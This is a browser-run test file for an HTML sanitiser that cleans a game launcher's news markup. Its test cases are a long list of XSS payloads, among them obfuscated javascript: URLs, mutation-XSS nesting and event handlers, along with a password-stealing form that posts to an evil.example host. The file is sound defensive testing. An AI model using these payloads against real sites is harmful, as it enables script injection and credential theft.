// @vitest-environment node
// The sanitiser runs in the real engine: DOM stand-ins parse HTML differently enough (namespaces,
// foster parenting) that a pass there proves nothing.
import { createRequire } from 'node:module'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { launchBrowser } from '../browser/support/browser.js'
import { SANITIZE_CONFIG, sanitizeHtml } from '../../src/lib/sanitize.js'

const purifyScript = createRequire(import.meta.url).resolve('dompurify/dist/purify.min.js')

let browser
let page

beforeAll(async () => {
  browser = await launchBrowser()
  page = await browser.newPage()
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ path: purifyScript })
}, 30000)

afterAll(async () => {
  await browser?.close()
})

// Sanitises in the page, then inserts the result the way v-html does and reports what could run.
function sanitizeInBrowser(html) {
  return page.evaluate(
    ({ html, config }) => {
      const clean = window.DOMPurify.sanitize(html, config)
      const box = document.createElement('div')
      box.innerHTML = clean
      const carriers = []
      for (const el of box.querySelectorAll('*')) {
        if (el.localName === 'script') carriers.push('script element')
        for (const attr of el.attributes) {
          if (/^on/i.test(attr.name)) carriers.push(`${el.localName}[${attr.name}]`)
          if (/^(javascript|vbscript|data:text\/html)/i.test(attr.value.replace(/[\u0000-\u0020]/g, ''))) {
            carriers.push(`${el.localName}[${attr.name}=${attr.value}]`)
          }
        }
      }
      const original = document.createElement('div')
      original.innerHTML = html
      return { clean, carriers, unchanged: box.isEqualNode(original) }
    },
    { html, config: SANITIZE_CONFIG }
  )
}

describe('sanitizeHtml removes what runs script', () => {
  it.each([
    ['<script>alert(1)</script><p>x</p>'],
    ['<SCRIPT SRC=//evil/x.js></SCRIPT>'],
    ['<p onclick="alert(1)">x</p>'],
    ['<img src="x" onerror="alert(1)">'],
    ['<img src=x OnError=alert(1)>'],
    ['<body onload=alert(1)>'],
    ['<svg onload=alert(1)><circle r="1"/></svg>'],
    ['<svg><script>alert(1)</script></svg>'],
    ['<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['<a href="javascript:alert(1)">x</a>'],
    ['<a href="JaVaScRiPt:alert(1)">x</a>'],
    ['<a href=" javascript:alert(1)">x</a>'],
    ['<a href="java\tscript:alert(1)">x</a>'],
    ['<a href="&#106;avascript:alert(1)">x</a>'],
    ['<a href="vbscript:msgbox(1)">x</a>'],
    ['<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['<iframe src="javascript:alert(1)"></iframe>'],
    ['<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['<object data="javascript:alert(1)"></object>'],
    ['<embed src="javascript:alert(1)">'],
    ['<form action="javascript:alert(1)"><button>x</button></form>'],
    ['<button formaction="javascript:alert(1)">x</button>'],
    ['<input autofocus onfocus=alert(1)>'],
    ['<details open ontoggle=alert(1)>'],
    ['<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['<base href="javascript:alert(1)//">'],
    ['<div style="background:url(javascript:alert(1))">x</div>']
  ])('%s', async (html) => {
    const { clean, carriers } = await sanitizeInBrowser(html)
    expect(carriers).toEqual([])
    expect(clean).not.toMatch(/<script|<iframe|<object|<embed|<meta|<base/i)
  })
})

describe('sanitizeHtml keeps the news markup', () => {
  it.each([
    ['<p>Szia <b>mindenki</b>!</p>'],
    ['<p><i>dőlt</i> <u>aláhúzott</u> <s>áthúzott</s></p>'],
    ['<ul><li>egy</li><li>kettő</li></ul>'],
    ['<a href="https://forum.example/t/1">fórum</a>'],
    ['<img src="https://cdn.example/a.png" alt="kép">'],
    ['<img class="smilie smilie--emoji" src="https://cdn.example/e.png" alt="😀">'],
    ['<a href="mailto:info@valdren.example">írj nekünk</a>'],
    ['<a href="HTTP://forum.example/t/2">nagybetűs</a>'],
    ['<img src="data:image/png;base64,iVBORw0KGgo=" alt="beágyazott">']
  ])('%s', async (html) => {
    expect((await sanitizeInBrowser(html)).unchanged).toBe(true)
  })
})

// What a news text may not do to the launcher even without script: restyle or cover it, ask the
// player for input, embed other pages, hide links in a picture or change how the document loads.
describe('sanitizeHtml removes what could restyle, cover or ask', () => {
  it.each([
    ['<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
    ['<svg><style>*{fill:red}</style></svg>', '<svg></svg>'],
    ['<span style="color: #ff0000">piros</span>', '<span>piros</span>'],
    ['<div style="position:fixed;inset:0;z-index:9999">fedő</div>', '<div>fedő</div>'],
    // The controls go; their words stay as plain text.
    ['<form action="https://evil.example/steal"><input name="password"><button>Küldés</button></form>', 'Küldés'],
    ['<p>a<textarea>b</textarea><select><option>c</option></select></p>', '<p>abc</p>'],
    ['<fieldset><legend>x</legend></fieldset>', '<legend>x</legend>'],
    ['<img src="https://cdn.example/m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/"></map>', '<img src="https://cdn.example/m.png">'],
    ['<iframe src="https://evil.example/"></iframe>', ''],
    ['<link rel="stylesheet" href="https://evil.example/x.css"><meta name="x" content="y"><base href="https://evil.example/">', ''],
    ['<a href="/settings">belső</a>', '<a>belső</a>'],
    ['<a href="valdren://localhost/">saját</a>', '<a>saját</a>'],
    ['<a href="tel:+3612345">hívj</a>', '<a>hívj</a>'],
    ['<a href="file:///etc/passwd">fájl</a>', '<a>fájl</a>'],
    ['<a href="//evil.example/x">protokoll nélkül</a>', '<a>protokoll nélkül</a>'],
    ['<img src="x">', '<img>']
  ])('%s', async (html, expected) => {
    const { clean } = await sanitizeInBrowser(html)
    expect(clean).toBe(expected)
  })
})

describe('sanitizeHtml outside a browser', () => {
  // Here the library has no DOM to work with and would hand back its input untouched.
  it.each([['<img src=x onerror=alert(1)>'], ['<p>x</p>'], [null], [undefined]])('%o gives nothing', (text) => {
    expect(sanitizeHtml(text)).toBe('')
  })
})
